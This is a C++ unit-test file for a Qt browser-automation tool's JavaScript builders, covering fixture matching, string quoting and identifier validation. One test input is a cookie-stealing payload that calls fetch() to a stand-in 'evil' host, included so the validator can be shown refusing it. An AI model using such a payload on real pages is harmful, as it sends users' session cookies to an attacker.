/*
 * Checks the text the page-script builders produce, with no browser involved: whole scripts
 * against stored fixture files, the string quoting rules, and the form of the result reply.
 * Fixture reads a file under the browser fixtures and turns a failed read into a placeholder, so a
 * missing file shows up as a mismatch naming the file, not as a crash.
 */
#include "PageScripts.h"
#include "QtPrinters.h"
#include "TempHome.h"

#include <QFile>
#include <gtest/gtest.h>

using namespace Qt::StringLiterals;

namespace {

QString Fixture(const QString &name)
{
    QFile file(FixturePath(u"browser/"_s + name));
    if (!file.open(QIODevice::ReadOnly))
        return u"<missing fixture "_s + name + u'>';
    return QString::fromUtf8(file.readAll());
}

// Pairs a fixture file with the builder call that must reproduce it; the captureless lambdas below
// convert to the function pointer.
struct TScriptCase
{
    const char *Fixture;
    QString (*Build)();
};

} // namespace

// The fixtures are the scripts as rules in the field expect them, character for character.
TEST(PageScripts, BuildersGiveTheKnownTextsLineForLine)
{
    const TScriptCase cases[] = {
        {"SetInput_103.js", [] { return SetInputScript(u" name=\"wd\" "_s, u"garner 采集"_s, u"_103"_s); }},
        {"SearchClick.js", [] { return SearchClickScript(u"  id=\"su\"\t"_s); }},
        {"ClickElement_Markers.js",
         [] { return ClickElementScript(u"登录"_s, u"{ClickLoginPostBtn}"_s, u"{NoneClickLoginPostBtn}"_s); }},
        {"ClickElement_NoMarkers.js", [] { return ClickElementScript(u"<span class=\"go\""_s, QString(), u"  "_s); }},
        {"NextPage.js", [] { return NextPageScript(u" 下一页 "_s); }},
    };
    for (const TScriptCase &c : cases) {
        // Puts the fixture's name into any failure reported inside this loop.
        SCOPED_TRACE(c.Fixture);
        EXPECT_EQ(c.Build(), Fixture(QString::fromLatin1(c.Fixture)));
    }
}

TEST(PageScripts, ClickElementWithoutMarkersRaisesNoAlert)
{
    const QString script = ClickElementScript(u"next"_s, QString(), QString());
    EXPECT_FALSE(script.contains(u"alert"_s));
    // Without markers the script has no alert call at all, yet still ends with a closing brace and
    // CRLF.
    EXPECT_TRUE(script.endsWith(u"}\r\n"_s));
}

TEST(PageScripts, QuotingUsesJavaScriptEscapes)
{
    struct
    {
        QString Text;
        QString Quoted;
    } const cases[] = {
        {u"plain 文本 \"double\""_s, u"'plain 文本 \"double\"'"_s},
        {u"it's"_s, u"'it\\'s'"_s},
        {u"c:\\data\\"_s, u"'c:\\\\data\\\\'"_s},
        {u"a\r\nb"_s, u"'a\\r\\nb'"_s},
        {u"x\u2028y\u2029"_s, u"'x\\u2028y\\u2029'"_s},
        {QString(), u"''"_s},
    };
    // QuoteJs wraps text in single quotes and escapes the single quote, backslash, CR, LF, U+2028
    // and U+2029, leaving double quotes as they are; for example it's becomes 'it\'s'.
    for (const auto &c : cases)
        EXPECT_EQ(QuoteJs(c.Text), c.Quoted) << c.Text.toStdString();
    // The double-quoted form used for markers escapes the double quote instead.
    EXPECT_EQ(JsStringBody(u"say \"hi\" it's"_s, u'"'), u"say \\\"hi\\\" it's"_s);
}

TEST(PageScripts, KeysAndValuesWithQuotesAndBackslashesStayInsideTheirLiterals)
{
    const QString script = SetInputScript(u"name='q'"_s, u"O'Brien \\"_s, u"_101"_s);
    // The key name='q' is stored as 'name=\'q\'', and the suffix _101 is appended to every
    // variable the script declares.
    EXPECT_TRUE(script.contains(u" key_101='name=\\'q\\''; var BaseCallFunName_101='SetOneInputValue_101';"_s));
    EXPECT_TRUE(script.contains(u"obj_101.value= 'O\\'Brien \\\\'; "_s));
    EXPECT_TRUE(ClickElementScript(u"a'b"_s, u"{Done}"_s, QString()).contains(u"data2.indexOf('a\\'b')>0"_s));
}

TEST(PageScripts, UserCodeAndResultReply)
{
    // The CRLF put after the user's code ends a trailing // comment before the appended report.
    EXPECT_EQ(UserCodeScript(u"go(1)"_s), u"go(1)\r\n; alert(\"{hadGoNext}\");"_s);
    // The reply has the form Name_Result=value.
    EXPECT_EQ(ResultReplyScript(u"GoNext"_s, 12), u"GoNext_Result=12"_s);
    EXPECT_EQ(ResultReplyScript(u"SetOneInputValue_103"_s, 0), u"SetOneInputValue_103_Result=0"_s);

    // The name comes from a page's alert: anything but a plain identifier gets no reply.
    struct
    {
        QString Name;
        bool Identifier;
    } const names[] = {
        {u"ClickElememnt"_s, true},
        {u"_x9"_s, true},
        {u"GetElememntSource"_s, true},
        {QString(), false},
        {u"9lives"_s, false},
        {u"fetch('//evil/?'+document.cookie);x"_s, false},
        {u"a.b"_s, false},
        {u"a b"_s, false},
        {u"$x"_s, false},
        {u"名字"_s, false},
        {u"x\n"_s, false},
    };
    for (const auto &n : names) {
        SCOPED_TRACE(n.Name.toStdString());
        // Only ASCII letters, digits and underscores pass, never starting with a digit; '$', dots,
        // spaces, non-ASCII text, a trailing newline and an empty name are refused, and a refused
        // name gets an empty reply.
        EXPECT_EQ(IsScriptIdentifier(n.Name), n.Identifier);
        EXPECT_EQ(ResultReplyScript(n.Name, 3).isEmpty(), !n.Identifier);
    }
}
